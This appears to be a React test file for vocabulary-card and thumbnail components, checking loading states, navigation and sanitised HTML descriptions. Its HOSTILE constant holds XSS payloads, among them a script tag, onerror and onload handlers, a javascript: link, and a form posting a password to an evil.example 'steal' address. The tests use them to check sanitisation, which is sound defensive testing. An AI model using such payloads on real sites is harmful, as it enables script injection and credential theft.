import { useState } from 'react';
import { elapse } from '../test/ionic';
import { act, screen, waitFor, within } from '@testing-library/react';
import type { Repository } from '../data/repository';
import { renderWithProviders, testServices, type TestServices } from '../test/renderWithProviders';
import { Thumbnail } from './Thumbnail';
import { VocabularyCard } from './VocabularyCard';
import { WideVocabularyCard } from './WideVocabularyCard';
import { list, Screens, shownPage } from '../test/vocabularyScreens';
import { Where } from '../test/lists';

/** Services whose picture addresses come only when the test delivers them. */
function heldPictures() {
  const base = testServices();
  const asked: { value: string; deliver: (url: string) => void }[] = [];
  const repository: Repository = {
    ...base.repository,
    resolveThumbnail: (value, deliver) => {
      if (value) asked.push({ value, deliver });
    },
    knownThumbnailUrl: () => undefined,
  };
  const services: TestServices = { ...base, repository };
  const deliver = (index: number, url: string) => act(() => asked[index].deliver(url));
  return { services, asked, deliver };
}

/**
 * Script, onerror, link and svg each write their own word to window.__ran, so a failed check tells
 * which of them ran. The heading and the words "tap me" are the harmless parts that must still be
 * readable.
 */
const HOSTILE = [
  '<h3>Fruit facts</h3>',
  '<script>window.__ran = "script"</script>',
  '<img src="x.png" onerror="window.__ran = \'onerror\'">',
  '<a href="javascript:window.__ran=\'link\'">tap me</a>',
  '<iframe src="https://evil.example/"></iframe>',
  '<svg onload="window.__ran = \'svg\'"><circle r="1"></circle></svg>',
  '<form action="https://evil.example/steal" method="post"><input name="pw"><button>Send</button></form>',
].join('');

describe('Thumbnail', () => {
  it('shows nothing without a value', () => {
    const { services, asked } = heldPictures();
    const { container } = renderWithProviders(<Thumbnail thumbnail="" />, { services });
    expect(container.querySelector('img, ion-skeleton-text')).toBeNull();
    expect(asked).toEqual([]);
  });

  it('shows an animated skeleton until the address comes, then the picture in its style', () => {
    const { services, asked, deliver } = heldPictures();
    const { container } = renderWithProviders(<Thumbnail thumbnail="fruit.png" className="thumbnail2" />, { services });
    const skeleton = container.querySelector('ion-skeleton-text') as HTMLIonSkeletonTextElement;
    // toHaveClass compares whole class names, so the thumbnail2 passed in would not satisfy this:
    // the skeleton has a class of its own.
    expect(skeleton).toHaveClass('thumbnail');
    // Read as a property of the custom element, not as an attribute.
    expect(skeleton.animated).toBe(true);
    expect(asked.map((a) => a.value)).toEqual(['fruit.png']);
    deliver(0, '/vocabulary/thumbnail/fruit.png');
    const picture = container.querySelector('img')!;
    expect(picture).toHaveAttribute('src', '/vocabulary/thumbnail/fruit.png');
    expect(picture).toHaveClass('thumbnail2');
    expect(container.querySelector('ion-skeleton-text')).toBeNull();
  });

  it('draws a picture that comes with the app at once, without a skeleton', async () => {
    const { container } = renderWithProviders(<Thumbnail thumbnail="fruit.png" className="thumbnail2" />);
    const shown = () => {
      expect(container.querySelector('ion-skeleton-text')).toBeNull();
      expect(container.querySelector('img')).toHaveAttribute('src', '/vocabulary/thumbnail/fruit.png');
    };
    shown();
    // The storage's own answer comes after, and changes nothing.
    await elapse(10);
    shown();
  });

  it('keeps the old picture, not the skeleton, until the address of a new value comes', async () => {
    const { services, asked, deliver } = heldPictures();
    // Changes the value inside one mounted tree, so the same Thumbnail instance gets a new prop. A
    // second render call would mount a new one, with no old picture to keep.
    function Changing() {
      const [value, setValue] = useState('a.png');
      return (
        <>
          <button onClick={() => setValue('b.png')}>change</button>
          <Thumbnail thumbnail={value} />
        </>
      );
    }
    const { container, user } = renderWithProviders(<Changing />, { services });
    deliver(0, '/a');
    await user.click(screen.getByText('change'));
    // Request 0 is for a.png and request 1 for b.png; the deliveries below use these positions.
    expect(asked.map((a) => a.value)).toEqual(['a.png', 'b.png']);
    expect(container.querySelector('ion-skeleton-text')).toBeNull();
    expect(container.querySelector('img')).toHaveAttribute('src', '/a');
    deliver(1, '/b');
    expect(container.querySelector('img')).toHaveAttribute('src', '/b');
    // An answer for the old value that comes late changes nothing.
    deliver(0, '/a-late');
    expect(container.querySelector('img')).toHaveAttribute('src', '/b');
  });

  it('drops an address that comes after it has gone', () => {
    const error = vi.spyOn(console, 'error');
    const { services, deliver } = heldPictures();
    const { unmount } = renderWithProviders(<Thumbnail thumbnail="a.png" />, { services });
    unmount();
    // The recorded callback outlives the component. Calling it now must neither throw nor log an
    // error.
    deliver(0, '/a');
    expect(error).not.toHaveBeenCalled();
    error.mockRestore();
  });

  it('falls back to the default picture through the repository', async () => {
    const { container } = renderWithProviders(<Thumbnail thumbnail="missing.png" />);
    await waitFor(() => expect(container.querySelector('img')).toHaveAttribute('src', '/assets/images/default_thumbnail.png'));
    vi.restoreAllMocks();
  });
});

describe('VocabularyCard', () => {
  it('shows the subtitle, the name and the plain description; without lang no subtitle', () => {
    // The record has a rich description too, but without displayHtml only the plain one may show.
    // "Some fruit" comes from the defaults of list().
    renderWithProviders(<VocabularyCard vocabulary={list({ lang: 'zh-hk', descriptionHtml: '<b>rich</b>' })} />);
    expect(screen.getByText('Cantonese Vocabulary')).toBeInTheDocument();
    expect(screen.getByText('Fruit')).toBeInTheDocument();
    expect(screen.getByText('Some fruit')).toBeInTheDocument();
    expect(screen.queryByText('rich')).toBeNull();
  });

  it('carries the like bar under its upper part', () => {
    const { container } = renderWithProviders(<VocabularyCard vocabulary={list()} link="/vocabulary/L1" />);
    const bar = within(container.querySelector('.vocabulary-card') as HTMLElement).getByTestId('like-chip');
    expect(bar.closest('.vocabulary-card-region')).toBeNull();
  });

  it('has no subtitle without a list language', () => {
    renderWithProviders(<VocabularyCard vocabulary={list({ lang: '' })} />);
    expect(document.querySelector('.vocabulary-card-subtitle')).toBeNull();
  });

  it('shows a list language outside the catalogue as it stands', () => {
    renderWithProviders(<VocabularyCard vocabulary={list({ lang: 'ko' })} />);
    // A known code such as zh-hk becomes a language name, "Cantonese"; ko is not known, so the
    // code itself fills that place.
    expect(screen.getByText('ko Vocabulary')).toBeInTheDocument();
  });

  it('follows its link from the upper part, and does nothing there without one', async () => {
    const { user } = renderWithProviders(
      <>
        <VocabularyCard vocabulary={list()} link="/vocabulary/L1" />
        <VocabularyCard vocabulary={list({ name: 'Unlinked' })} />
        <Where />
      </>,
    );
    // The unlinked card goes first, while the route is still "/". After the other click the route
    // has changed, and staying put could no longer be told apart.
    await user.click(screen.getByText('Unlinked'));
    expect(screen.getByTestId('where').textContent).toBe('/');
    await user.click(screen.getByText('Fruit'));
    await waitFor(() => expect(screen.getByTestId('where').textContent).toBe('/vocabulary/L1'));
  });

  it('is reached with Tab and opened with Enter when it links', async () => {
    const { user } = renderWithProviders(
      <>
        <VocabularyCard vocabulary={list({ name: 'Unlinked' })} />
        <VocabularyCard vocabulary={list()} link="/vocabulary/L1" />
        <Where />
      </>,
    );
    // The unlinked card stands first in the document. If it had the link role as well, it would be
    // the first match and the text check below would fail.
    const [linked] = screen.getAllByRole('link');
    expect(linked).toHaveTextContent('Fruit');
    // One region for two cards: the unlinked one must not be a Tab stop.
    expect(document.querySelectorAll('.vocabulary-card-region[tabindex]')).toHaveLength(1);
    linked.focus();
    await user.keyboard('{Enter}');
    await waitFor(() => expect(screen.getByTestId('where').textContent).toBe('/vocabulary/L1'));
  });

  it('shows the HTML description as inert markup when asked for', async () => {
    const ran = () => (window as unknown as { __ran?: string }).__ran;
    let view: ReturnType<typeof renderWithProviders> | undefined;
    // The sanitiser comes in a chunk of its own, for which the render suspends.
    await act(async () => {
      view = renderWithProviders(<VocabularyCard vocabulary={list({ descriptionHtml: HOSTILE })} displayHtml />);
    });
    const html = await waitFor(() => {
      const shown = view!.container.querySelector('.vocabulary-description-html');
      expect(shown).not.toBeNull();
      return shown!;
    });
    expect(within(html as HTMLElement).getByRole('heading', { name: 'Fruit facts' })).toBeInTheDocument();
    expect(within(html as HTMLElement).getByText('tap me')).not.toHaveAttribute('href');
    expect(html.querySelector('script, iframe, form, input, button')).toBeNull();
    for (const element of html.querySelectorAll('*')) {
      expect([...element.attributes].filter((a) => /^on/i.test(a.name))).toEqual([]);
    }
    expect(screen.queryByText('Some fruit')).toBeNull();
    await elapse(50);
    expect(ran()).toBeUndefined();
  });
});

describe('WideVocabularyCard', () => {
  it('is the plain card for a list without picture', () => {
    const { container } = renderWithProviders(<WideVocabularyCard vocabulary={list()} />);
    expect(container.querySelector('.vocabulary-card-region')).not.toBeNull();
    expect(container.querySelector('.wide-card-grid')).toBeNull();
  });

  it('puts the picture in the first column and the text in the second', async () => {
    const { services, deliver } = heldPictures();
    const { container } = renderWithProviders(<WideVocabularyCard vocabulary={list({ thumbnail: 'fruit.png' })} />, { services });
    deliver(0, '/pic');
    const columns = [...container.querySelectorAll('.wide-card-grid > div')] as HTMLElement[];
    expect(columns).toHaveLength(2);
    expect(columns[0].querySelector('img')).toHaveClass('thumbnail2');
    expect(within(columns[1]).getByText('Fruit')).toBeInTheDocument();
  });
});

it('shows a hostile HTML description inert on the vocabulary page', async () => {
  const services = testServices();
  // Saved before the render, so the page finds the list on its first read.
  await services.repository.saveVocabulary(list({ descriptionHtml: HOSTILE }));
  renderWithProviders(<Screens />, { route: '/vocabulary/L1', services });
  await waitFor(() => expect(within(shownPage()).getByText('Fruit facts')).toBeInTheDocument(), { timeout: 5000 });
  expect(shownPage().querySelector('.vocabulary-description-html script, .vocabulary-description-html iframe')).toBeNull();
  // The flag lives on the window these tests share and nothing here resets it, so a script run by
  // an earlier test would show up here too.
  expect((window as unknown as { __ran?: string }).__ran).toBeUndefined();
});
